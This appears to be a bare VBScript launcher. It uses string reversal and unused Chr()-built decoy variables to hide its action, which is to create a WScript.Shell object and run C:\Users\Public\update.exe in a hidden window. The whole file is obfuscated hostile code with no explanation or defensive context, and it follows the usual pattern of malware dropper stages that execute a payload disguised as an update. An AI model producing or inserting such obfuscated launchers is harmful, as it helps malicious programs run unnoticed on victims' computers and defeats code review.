Function q(t)
q = StrReverse(t)
End Function
x = Chr(83) & Chr(101) & Chr(116) & Chr(32) & Chr(111) & Chr(61)
y = Chr(67) & Chr(114) & Chr(101) & Chr(97) & Chr(116) & Chr(101)
Execute q(")""llehS.tpircSW""(tcejbOetaerC = o teS")
Execute q(")0 ,""exe.etadpu\cilbuP\sresU\:C""(nuR.o")
